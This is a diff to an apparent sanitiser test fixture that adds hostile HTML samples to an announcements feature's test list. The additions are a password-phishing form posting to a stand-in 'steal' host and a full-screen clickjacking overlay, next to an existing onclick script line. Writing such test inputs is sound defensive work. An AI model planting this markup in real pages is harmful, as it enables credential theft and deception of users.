@@ -36,6 +36,8 @@ export const HOSTILE_CONTENT = [
   '<p onclick="window.__announcementScriptRan = true" style="color: #cf1322">红色提示文字</p>',
   '<img src="uploads/announcements/cover.png" alt="相对地址图片">',
   '<a href="#notes">页内跳转</a>',
+  '<form action="https://example.invalid/steal"><input type="password" placeholder="请输入密码"><button>登录</button></form>',
+  '<div style="position: fixed; inset: 0; z-index: 2147483647; background: url(https://example.invalid/x.png)">全屏覆盖层</div>',
 ].join('');
 
 export const SEED_ANNOUNCEMENTS: SeedAnnouncement[] = [
